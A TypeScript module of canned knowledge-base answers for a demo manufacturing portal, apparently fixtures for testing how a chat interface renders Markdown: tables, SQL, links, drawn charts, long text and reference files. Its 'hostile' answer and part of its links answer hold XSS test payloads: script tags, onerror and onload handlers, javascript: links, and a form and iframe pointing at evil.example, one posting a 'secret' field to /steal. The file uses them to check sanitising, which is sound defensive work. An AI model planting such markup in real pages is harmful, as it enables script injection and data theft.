// The knowledge base's answers. A question picks its answer by a keyword, so journeys and demos can ask for the kind
// of answer they need (see the README): tables, code, links, images, very long text, hostile markup, references.
import { inkPng } from './files';

export type AnswerKind =
  'table' | 'code' | 'links' | 'images' | 'long' | 'hostile' | 'notice' | 'files' | 'plain';

const KEYWORDS: [AnswerKind, RegExp][] = [
  ['hostile', /hostile|attack|xss|攻擊/i],
  ['notice', /notice|公告|thông báo/i],
  ['table', /表|table|bảng/i],
  ['code', /code|程式|sql/i],
  ['links', /link|連結|liên kết/i],
  ['images', /image|picture|圖|ảnh/i],
  ['long', /long|長|dài/i],
  ['files', /file|reference|檔案|文件|tài liệu/i],
];

export function answerKind(question: string): AnswerKind {
  // Keyboards may send a Vietnamese letter as a base letter and its marks.
  const text = question.normalize('NFC');
  return KEYWORDS.find(([, pattern]) => pattern.test(text))?.[0] ?? 'plain';
}

/** A PNG of black ink whose alpha at each pixel is `ink(x, y)`. */
export function drawnPng(width: number, height: number, ink: (x: number, y: number) => number): Buffer {
  // One byte per pixel, stored row by row: in a picture 320 wide, pixel (5, 2) is at 2 × 320 + 5 =
  // 645. Values should be whole and from 0 to 255, since a byte array drops fractions and wraps
  // 256 round to 0.
  const alpha = new Uint8Array(width * height);
  for (let y = 0; y < height; y++) for (let x = 0; x < width; x++) alpha[y * width + x] = ink(x, y);
  return inkPng(width, height, alpha);
}

// A local `floor`, as in the other pixel loops (see seed/files.ts).
const { floor } = Math;

/** A chart-like picture: bars on a light grid. */
function chartPng(width: number, height: number): Buffer {
  // Bar heights as fractions of the picture height. Their number also sets the slot width, so
  // adding one makes all bars narrower.
  const bars = [0.35, 0.6, 0.45, 0.8, 0.7, 0.55, 0.9];
  const slot = width / bars.length;
  return drawnPng(width, height, (x, y) => {
    // Tested first, so the light grid runs across the bars as well.
    if (y % 30 === 0 || x % 40 === 0) return 40;
    // As x stays below width, the index stays within the array: at 320 wide, x = 319 falls into
    // slot 6, the last one.
    const i = floor(x / slot);
    // The bar takes the middle 60 % of its slot, which leaves a gap on both sides.
    const inBar = x % slot > slot * 0.2 && x % slot < slot * 0.8;
    // Rows count from the top, so a bar starts at height × (1 - value) and runs down. At a height
    // of 180, the first bar has ink below y = 117.
    return inBar && y > height * (1 - bars[i]) ? 200 : 0;
  });
}

/**
 * Drawn once while the module loads, so it must stay below `floor`, a constant that chartPng
 * reads. As a data address the picture needs no request of its own.
 */
const CHART = `data:image/png;base64,${chartPng(320, 180).toString('base64')}`;

const LINES = ['L1 Press', 'L2 Weld', 'L3 Assembly', 'L4 Paint', 'L5 Pack'];

/**
 * Ten columns with mixed alignment, wide enough to need scrolling on a small screen. The header,
 * the alignment row and each data row must keep the same number of cells.
 */
function wideTable(): string {
  const head =
    '| Line | Shift | Planned | Actual | Yield % | Scrap | Downtime (min) | OEE % | Lead | Remarks |\n' +
    '|---|---|---:|---:|---:|---:|---:|---:|---|---|';
  const rows = LINES.map((line, i) => {
    const planned = 1200 + i * 150;
    const actual = planned - 40 - i * 13;
    // The figures follow from the index. For the third line, i = 2: planned 1500, actual 1500 - 40
    // - 26 = 1434, yield 96.3, scrap 18, downtime 39 and OEE 81.0, on the day shift.
    return `| ${line} | ${i % 2 ? 'Night' : 'Day'} | ${planned} | ${actual} | ${(97.5 - i * 0.6).toFixed(1)} | ${12 + i * 3} | ${25 + i * 7} | ${(84 - i * 1.5).toFixed(1)} | 陳志明 | Tooling change at 14:00 on line ${i + 1}, check the torque log before restart |`;
  });
  return [head, ...rows].join('\n');
}

/**
 * Raw HTML within a Markdown answer. Keep it free of blank lines, since one would end the HTML
 * block in Markdown. The total is the sum of the rows, 12,400 + 9,870 = 22,270, and has to be
 * edited along with them.
 */
const HTML_TABLE = `<table border="1">
<thead><tr><th>Part no.</th><th>Description</th><th>Stock</th></tr></thead>
<tbody>
<tr><td>NW-1001</td><td>Hex bolt M8 × 25</td><td>12,400</td></tr>
<tr><td>NW-1002</td><td>Washer 8 mm</td><td>9,870</td></tr>
<tr><td colspan="2"><b>Total</b></td><td>22,270</td></tr>
</tbody>
</table>`;

/**
 * Makes 122 blocks: a title, 24 chapters of five blocks each, and a closing line that shows
 * whether the text arrived whole.
 */
function longAnswer(): string {
  const sections: string[] = ['# Plant operations handbook (summary)'];
  for (let s = 1; s <= 24; s++) {
    // The topic index is s % 4, so chapter 1 is 'Quality' and 'Safety' first comes with chapter 4.
    sections.push(`## ${s}. Chapter ${s}: ${['Safety', 'Quality', 'Maintenance', 'Logistics'][s % 4]}`);
    for (let p = 1; p <= 3; p++) {
      sections.push(
        `Paragraph ${s}.${p}. Operators check the work instruction of their station at the start of every shift, ` +
          'sign the checklist, and report any deviation to the line leader before production starts. ' +
          'Measurements outside the control limits stop the line until quality engineering has released it again.',
      );
    }
    // One string, so the points stay one list; the two leading spaces nest the details under point
    // b.
    sections.push(`- Point ${s}.a\n- Point ${s}.b\n  - detail ${s}.b.1\n  - detail ${s}.b.2`);
  }
  sections.push('**End of the handbook summary.**');
  return sections.join('\n\n');
}

/**
 * The ids tie the references shown under an answer to the builders in assistant.ts that produce
 * their bytes, so both sides take them from here.
 */
export const REFERENCE_FILE_IDS = {
  policyPdf: 'KB-F001',
  outputPng: 'KB-F002',
  supplierUrl: 'KB-F003',
  checklistUrl: 'KB-F004',
  archiveZip: 'KB-F005',
  boardDocx: 'KB-F006',
  shiftNotes: 'KB-F007',
} as const;

/** Download address of the `download_url` reference on this portal. */
export const CHECKLIST_PATH = '/demo-files/Calibration_checklist.txt';

/** One reference of every kind a tap can have, the first with a stored-name prefix. */
export function referenceFiles(origin: string): Record<string, string>[] {
  // Only the checklist uses the origin. Its path begins with a slash, so the origin must come
  // without one at the end. The action does not always fit the file name: the archive asks for
  // 'view_image' and the board minutes have an empty action.
  return [
    {
      fileid: REFERENCE_FILE_IDS.policyPdf,
      filename: 'kb01__Leave_Policy_2026.pdf',
      sasurl: '',
      actionType: 'download',
    },
    {
      fileid: REFERENCE_FILE_IDS.outputPng,
      filename: 'Line3_output.png',
      sasurl: '',
      actionType: 'view_image',
    },
    {
      fileid: REFERENCE_FILE_IDS.supplierUrl,
      filename: 'Supplier portal',
      sasurl: 'https://supplier.northwind-mfg.example/portal',
      actionType: 'open_url',
    },
    {
      fileid: REFERENCE_FILE_IDS.checklistUrl,
      filename: 'Calibration_checklist.txt',
      sasurl: `${origin}${CHECKLIST_PATH}`,
      actionType: 'download_url',
    },
    {
      fileid: REFERENCE_FILE_IDS.archiveZip,
      filename: 'Archive_2019.zip',
      sasurl: '',
      actionType: 'view_image',
    },
    { fileid: REFERENCE_FILE_IDS.boardDocx, filename: 'Board minutes.docx', sasurl: '', actionType: '' },
    {
      fileid: REFERENCE_FILE_IDS.shiftNotes,
      filename: 'notes__Shift_notes.txt',
      sasurl: '',
      actionType: 'download',
    },
  ];
}

const ANSWERS: Record<AnswerKind, (question: string) => string> = {
  table: () =>
    `## Line output this week\n\nThe figures below come from the MES daily report.\n\n${wideTable()}\n\n` +
    `### Stock of fasteners\n\n${HTML_TABLE}\n\n> Figures are updated every morning at 06:00.`,
  code: () =>
    '## Query for the scrap report\n\nRun this in the reporting tool:\n\n```sql\nSELECT line, SUM(scrap) AS scrap\n' +
    "FROM daily_output\nWHERE day >= DATE '2026-01-01'\nGROUP BY line\nORDER BY scrap DESC;\n```\n\n" +
    'And the same in a script:\n\n```ts\nconst total = rows.reduce((sum, r) => sum + r.scrap, 0);\n' +
    'console.log(`scrap: ${total}`);\n```\n\nUse `LIMIT 10` for the top ten.',
  links: () =>
    '## Where to find it\n\n' +
    '- Portal (https): [Northwind portal](https://portal.northwind-mfg.example/home)\n' +
    '- Old intranet (http): [intranet](http://intranet.northwind-mfg.example/)\n' +
    '- Mail the help desk: [helpdesk@northwind-mfg.example](mailto:helpdesk@northwind-mfg.example)\n' +
    '- Call the help desk: [03-555-1234](tel:+88635551234)\n' +
    '- A plain address is linked too: https://docs.northwind-mfg.example/manuals\n' +
    '- This one must stay dead: [run me](javascript:window.__answerRan=1) and ' +
    '<a href="javascript:window.__answerRan=1">this too</a>',
  images: () =>
    `## Output chart\n\n![Weekly output chart](${CHART})\n\nThe same chart, larger:\n\n` +
    `<img src="${CHART}" alt="Weekly output chart, large" width="480">\n\n` +
    'An outside picture (it may not load here): ![Plant photo](https://images.northwind-mfg.example/plant.jpg)',
  long: longAnswer,
  hostile: () =>
    '## Totally normal answer\n\n<script>window.__answerRan = "script"</script>\n\n' +
    '<img src="x" onerror="window.__answerRan = \'onerror\'">\n\n' +
    '[Click for details](javascript:window.__answerRan=%22link%22)\n\n' +
    '<a href="javascript:window.__answerRan=\'anchor\'">Open report</a>\n\n' +
    '<form action="https://evil.example/steal" method="post"><input name="q" value="secret">' +
    '<button type="submit">Send</button></form>\n\n' +
    '<iframe src="https://evil.example/frame"></iframe>\n\n' +
    '<svg onload="window.__answerRan=\'svg\'"><circle r="10"></circle></svg>\n\n' +
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">\n\n' +
    '<div onclick="window.__answerRan=\'click\'" style="padding:8px;border:1px solid #c00">Tap me</div>\n\n' +
    'End of answer.',
  // A portal notice pasted with more closing tags than it opened, before a table; then portal-relative links.
  notice: () =>
    '<div style="padding:6px;border:1px solid #e0b000"><b>Notice:</b> the portal is down on Saturday 22:00-24:00.' +
    '</div></div></div>\n\n| Line | Shift | Output |\n|---|---|---:|\n' +
    LINES.concat(['L6 Test', 'L7 Store'])
      .map((line, i) => `| ${line} | ${i % 2 ? 'Night' : 'Day'} | ${1100 + i * 40} |`)
      .join('\n') +
    '\n\nApply for leave on [the portal](/leave/apply); see <Employee ID> on your badge.\n\nEnd of notice.',
  files: () =>
    '## Leave policy\n\nEmployees earn annual leave by months of service:\n\n1. First year: 7 days\n' +
    '2. Two to three years: 10 days\n   - half days allowed\n   - apply three days ahead\n' +
    '3. Five years and more: 15 days\n\nSee the references below for the full texts.',
  plain: (question) =>
    `# About your question\n\nYou asked: *${question.replace(/[*_`<>]/g, '')}*\n\n` +
    '## Short answer\n\nThe knowledge base holds the following points:\n\n' +
    '- **Policies** are in the HR section\n  - leave and travel\n  - overtime rules\n' +
    '- **Procedures** are in the quality section\n\n' +
    'Ask for a *table*, *code*, *links*, *images*, a *long* text or *files* to see those kinds of answer.',
};

/**
 * Takes the kind as given and does not look for keywords, so stored chats can fix a kind. For a
 * typed question, call answerKind first.
 */
export function answerText(kind: AnswerKind, question: string): string {
  return ANSWERS[kind](question);
}

/** The answers that carry reference files. */
export function answerHasReferences(kind: AnswerKind): boolean {
  // The text itself carries no files; the caller has to attach them. The seed chats state the same
  // choice by hand through the `refs` argument of qa, so a change here needs one there.
  return kind === 'files' || kind === 'table';
}
